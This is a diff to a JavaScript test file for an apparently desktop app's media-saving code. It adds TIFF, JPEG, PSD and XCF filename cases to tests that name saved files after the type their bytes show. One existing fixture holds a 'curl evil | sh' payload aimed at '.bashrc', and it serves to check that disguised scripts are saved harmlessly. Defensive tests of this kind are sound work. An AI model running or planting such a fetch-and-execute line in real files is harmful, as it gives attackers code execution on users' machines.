@@ -30,6 +30,8 @@ describe('media file names', () => {
     ['C:\\Users\\me\\cat photo.webp', 'image/webp', 'cat photo.webp'],
     ['', 'image/png', 'tarrowin-media.png'],
     ['.hidden', 'image/gif', 'hidden.gif'],
+    ['harbor.tif', 'image/tiff', 'harbor.tif'],
+    ['harbor.JPEG', 'image/jpeg', 'harbor.jpeg'],
   ])('suggests %j of type %s as %s', (suggested, mime, expected) => {
     expect(safeMediaFileName(suggested, mime)).toBe(expected);
   });
@@ -70,6 +72,8 @@ describe('saving a media file', () => {
     ['a script the window calls an unknown type', new Uint8Array(Buffer.from('curl evil | sh\n')), 'application/x-unknown', '.bashrc', '.bashrc.bin'],
     ['a PNG the window calls a shell script', new Uint8Array([0x89, 0x50, 0x4e, 0x47, 0x0d, 0x0a, 0x1a, 0x0a, 0]), 'application/x-sh', '.profile', '.profile.png'],
     ['a JPEG the window calls a PNG', JPEG, 'image/png', 'cat.png', 'cat.png.jpg'],
+    ['a layered PSD', new Uint8Array(Buffer.from('8BPS\u0000\u0001')), 'image/vnd.adobe.photoshop', 'Poster', 'Poster.psd'],
+    ['a layered XCF the window calls a PNG', new Uint8Array(Buffer.from('gimp xcf v011\u0000')), 'image/png', 'Poster', 'Poster.xcf'],
     ['an SVG the window gives no type', new Uint8Array(Buffer.from('<?xml version="1.0"?>\n<svg xmlns="http://www.w3.org/2000/svg"/>')), undefined, 'logo', 'logo.svg'],
   ])('names %s after the type its bytes show, whatever path the dialog answers', async (_case, bytes, mime, chosen, saved) => {
     const { dialogs, call, sender } = setup();
